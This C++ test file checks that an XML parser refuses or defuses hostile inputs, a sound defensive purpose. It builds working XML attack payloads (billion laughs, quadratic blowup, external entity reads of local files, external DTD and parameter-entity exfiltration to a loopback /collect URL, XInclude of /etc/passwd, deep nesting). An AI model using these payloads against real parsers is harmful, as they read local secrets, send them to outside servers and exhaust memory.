// Documents from outside (a file, a server, pasted text) must never make the parser read
// other files or the network, expand entities, or process inclusions.
#include "platform/XmlDocument.h"
#include "testsupport/ScratchFolder.h"

#include "LoopbackHttpServer.h"
#include "TestDocuments.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>

namespace platform {
namespace {

namespace fs = std::filesystem;
using testsupport::LoopbackHttpServer;

// The same marker goes into the local file and into the server's replies, so one text search in
// ExpectOutcome catches a leak by either route.
constexpr const char* kSecret = "TOP-SECRET-VALUE";

// Borrows the fixture's server, which must outlive the call to make.
struct AttackContext {
    std::string secretPath;  // a local file holding kSecret
    const LoopbackHttpServer* server;
    std::string Url(const char* path) const { return server->Url(path); }
};

// The text is built by a function because cases are registered before any fixture exists, while
// the secret's path and the server's URL are known only once SetUp has run.
struct AttackCase {
    const char* name;
    std::string (*make)(const AttackContext&);
    // Whether the document loads at all (then without anything it tried to pull in).
    bool loads;
    friend void PrintTo(const AttackCase& c, std::ostream* os) { *os << c.name; }
};

// Each level names the one below ten times: lol1 is 10 copies of lol, lol2 is 100, and lol9 would
// be 1,000,000,000 copies, about 3 GB from a very short document.
std::string BillionLaughs(const AttackContext&) {
    std::string text = "<?xml version=\"1.0\"?>\n<!DOCTYPE lolz [\n<!ENTITY lol \"lol\">\n";
    for (int i = 1; i <= 9; ++i) {
        text += "<!ENTITY lol" + std::to_string(i) + " \"";
        for (int k = 0; k < 10; ++k) {
            // The first level refers to lol itself, since no lol0 is declared.
            text += i == 1 ? "&lol;" : "&lol" + std::to_string(i - 1) + ";";
        }
        text += "\">\n";
    }
    return text + "]>\n<lolz>&lol9;</lolz>\n";
}

// One flat entity, so a limit on nested expansion would not stop it: 20,000 references to 50,000
// characters make 1,000,000,000 characters from about 110 KB of text.
std::string QuadraticBlowup(const AttackContext&) {
    std::string text = "<!DOCTYPE r [<!ENTITY a \"" + std::string(50000, 'a') + "\">]>\n<r>";
    for (int i = 0; i < 20000; ++i) text += "&a;";
    return text + "</r>\n";
}

std::string ExternalEntityFileUrl(const AttackContext& c) {
    return "<!DOCTYPE r [<!ENTITY x SYSTEM \"file://" + c.secretPath + "\">]><r>&x;</r>";
}

// A bare path as system identifier, which a parser may resolve by other code than a file URL.
std::string ExternalEntityPath(const AttackContext& c) {
    return "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + c.secretPath + "\">]><r>&x;</r>";
}

std::string ExternalEntityHttp(const AttackContext& c) {
    return "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + c.Url("/entity") + "\">]><r>&x;</r>";
}

// The entity leak is declared solely in the DTD the server would return, so the reference can
// resolve only if the DTD is fetched.
std::string ExternalDtdHttp(const AttackContext& c) {
    return "<?xml version=\"1.0\"?>\n<!DOCTYPE r SYSTEM \"" + c.Url("/evil.dtd") +
           "\">\n<r>&leak;</r>";
}

// Nothing in the document needs the DTD; a parser that fetched it anyway would show up in the
// server's request count.
std::string ExternalDtdHttpNoReference(const AttackContext& c) {
    return "<!DOCTYPE r PUBLIC \"-//X//Y\" \"" + c.Url("/evil.dtd") + "\"><r/>";
}

std::string ExternalDtdFile(const AttackContext& c) {
    return "<!DOCTYPE r SYSTEM \"file://" + c.secretPath + "\"><r/>";
}

// Expanding %p; inside the internal subset would pull in the served declaration of leak, which the
// body then refers to.
std::string ParameterEntityHttp(const AttackContext& c) {
    return "<!DOCTYPE r [<!ENTITY % p SYSTEM \"" + c.Url("/param.dtd") + "\"> %p;]><r>&leak;</r>";
}

// The out-of-band pattern: read a file into a parameter entity, then send it to a server.
std::string ParameterEntityExfiltration(const AttackContext& c) {
    // The reference &#x25; stands for a percent sign, so the declaration of send comes into being
    // only when %wrap; is expanded. The order matters: file, wrap, %wrap;, and last %send;, which
    // would request /collect with the file's content as the query.
    return "<!DOCTYPE r [\n<!ENTITY % file SYSTEM \"file://" + c.secretPath +
           "\">\n<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + c.Url("/collect") +
           "?%file;'>\">\n%wrap;\n%send;\n]><r/>";
}

// Harmless in itself, but refused like the others, because the declaration is what is rejected and
// not the use of entities.
std::string InternalDtdWithoutEntities(const AttackContext&) {
    return "<!DOCTYPE r [<!ELEMENT r ANY>]><r>plain</r>";
}

std::string InternalEntity(const AttackContext&) {
    return "<!DOCTYPE r [<!ENTITY e \"expanded\">]><r>&e;</r>";
}

// With parse="text" the secret need not be well-formed XML to be included. There is no document
// type declaration, so the document loads and the element must stay unprocessed.
std::string XIncludeFile(const AttackContext& c) {
    return "<r xmlns:xi=\"http://www.w3.org/2001/XInclude\"><xi:include href=\"file://" +
           c.secretPath + "\" parse=\"text\"/></r>";
}

std::string XIncludeHttp(const AttackContext& c) {
    return "<r xmlns:xi=\"http://www.w3.org/2001/XInclude\"><xi:include href=\"" +
           c.Url("/include.xml") + "\"/></r>";
}

// The one refused case without a document type declaration; ExpectOutcome recognises it by this
// function's address and expects the depth message instead.
std::string DeepNesting(const AttackContext&) {
    std::string text;
    for (int i = 0; i < 100000; ++i) text += "<a>";
    for (int i = 0; i < 100000; ++i) text += "</a>";
    return text;
}

class XmlAttackTest : public ::testing::TestWithParam<AttackCase> {
protected:
    static void SetUpTestSuite() { testsupport::BypassProxiesForLoopback(); }

    // Each case gets a fresh fixture, so request counts start from zero. A fatal failure here
    // keeps the test body from running.
    void SetUp() override {
        ASSERT_TRUE(server_.IsRunning());
        ASSERT_TRUE(scratch_.Ok());
        dir_ = scratch_.Path();
        secret_ = (dir_ / "secret.txt").string();
        // The temporary stream is closed at the end of the statement, so the file is complete
        // before any load.
        std::ofstream(secret_) << kSecret;
        // What a successful attack would pull in from the server.
        server_.Serve("/entity", kSecret, 200, "text/plain");
        server_.Serve("/evil.dtd", std::string("<!ENTITY leak \"") + kSecret + "\">");
        server_.Serve("/param.dtd", std::string("<!ENTITY leak \"") + kSecret + "\">");
        server_.Serve("/include.xml", std::string("<leaked>") + kSecret + "</leaked>");
        server_.Serve("/collect", "");
    }

    // A document loaded before the attempt; a refused load must leave it in place.
    static void Prime(XmlDocument& doc) { ASSERT_TRUE(doc.LoadXml("<previous>kept</previous>")); }

    // The document is taken by reference, so although the load runs as a sibling argument, the
    // checks below see its state after the load.
    void ExpectOutcome(const XmlDocument& doc, const Result<void>& result, const char* how) {
        const AttackCase& c = GetParam();
        const bool loaded = static_cast<bool>(result);
        EXPECT_EQ(loaded, c.loads) << how;
        if (!loaded) {
            // Refused for what it is, not for some accident on the way.
            const bool declared = c.make != &DeepNesting;
            EXPECT_NE(result.error().Message().find(declared ? "document type declarations are "
                                                               "not accepted"
                                                             : "nested deeper than 256"),
                      std::string::npos)
                << how << ": " << result.error().Message();
        }
        const std::string text = doc.ToString();
        EXPECT_EQ(text.find(kSecret), std::string::npos) << how;
        EXPECT_EQ(text.find("expanded"), std::string::npos) << how;
        // Doubled because a single "lol" also occurs in the root's name, lolz.
        EXPECT_EQ(text.find("lollol"), std::string::npos) << how;
        if (!loaded) {
            EXPECT_EQ(doc.SelectSingleNode("previous").Text(), "kept") << how;
        }
    }

    LoopbackHttpServer server_;
    testsupport::ScratchFolder scratch_{"palisar-xxe"};
    fs::path dir_;
    std::string secret_;
};

// Sends the same text through four loads: from memory, by path, by file URL and over HTTP, each
// into its own document.
TEST_P(XmlAttackTest, IsRefusedOrDefused) {
    const AttackCase& c = GetParam();
    const std::string document = c.make(AttackContext{secret_, &server_});

    {
        XmlDocument doc;
        Prime(doc);
        ExpectOutcome(doc, doc.LoadXml(document), "LoadXml");
    }
    {
        const fs::path file = dir_ / "attack.xml";
        // Binary mode keeps line breaks as built, so the file holds the same bytes as the string.
        std::ofstream(file, std::ios::binary) << document;
        XmlDocument doc;
        Prime(doc);
        ExpectOutcome(doc, doc.Load(file.string()), "Load(path)");
        XmlDocument viaUrl;
        Prime(viaUrl);
        ExpectOutcome(viaUrl, viaUrl.Load("file://" + file.string()), "Load(file URL)");
    }
    {
        server_.Serve("/attack.xml", document);
        XmlDocument doc;
        Prime(doc);
        ExpectOutcome(doc, doc.Load(server_.Url("/attack.xml")), "Load(http)");
    }
    // The only request the server ever saw is the one for the document itself.
    EXPECT_EQ(server_.RequestCount(), 1u);
    // Together with the total of one, this rules out a request for /entity, /collect or any other
    // path.
    EXPECT_EQ(server_.RequestCount("/attack.xml"), 1u);
}

INSTANTIATE_TEST_SUITE_P(
    Attacks, XmlAttackTest,
    ::testing::Values(AttackCase{"BillionLaughs", &BillionLaughs, false},
                      AttackCase{"QuadraticBlowup", &QuadraticBlowup, false},
                      AttackCase{"ExternalEntityFileUrl", &ExternalEntityFileUrl, false},
                      AttackCase{"ExternalEntityPath", &ExternalEntityPath, false},
                      AttackCase{"ExternalEntityHttp", &ExternalEntityHttp, false},
                      AttackCase{"ExternalDtdHttp", &ExternalDtdHttp, false},
                      AttackCase{"ExternalDtdHttpNoReference", &ExternalDtdHttpNoReference, false},
                      AttackCase{"ExternalDtdFile", &ExternalDtdFile, false},
                      AttackCase{"ParameterEntityHttp", &ParameterEntityHttp, false},
                      AttackCase{"ParameterEntityExfiltration", &ParameterEntityExfiltration,
                                 false},
                      AttackCase{"InternalDtdWithoutEntities", &InternalDtdWithoutEntities, false},
                      AttackCase{"InternalEntity", &InternalEntity, false},
                      AttackCase{"XIncludeFile", &XIncludeFile, true},
                      AttackCase{"XIncludeHttp", &XIncludeHttp, true},
                      AttackCase{"DeepNesting", &DeepNesting, false}),
    [](const auto& info) { return std::string(info.param.name); });

// The searches in ExpectOutcome would also pass if the element were silently dropped, so this
// checks that it is still there, empty and without a sibling.
TEST(XmlIncludeTest, IncludeElementStaysAnOrdinaryElement) {
    XmlDocument doc;
    ASSERT_TRUE(
        doc.LoadXml("<r xmlns:xi=\"http://www.w3.org/2001/XInclude\">"
                    "<xi:include href=\"/etc/passwd\" parse=\"text\"/></r>"));
    const XmlNode include = doc.DocumentElement().FirstChild();
    ASSERT_TRUE(include);
    // Name gives the local part, without the xi prefix.
    EXPECT_EQ(include.Name(), "include");
    EXPECT_EQ(include.Text(), "");
    EXPECT_FALSE(include.NextSibling());
}

}  // namespace
}  // namespace platform
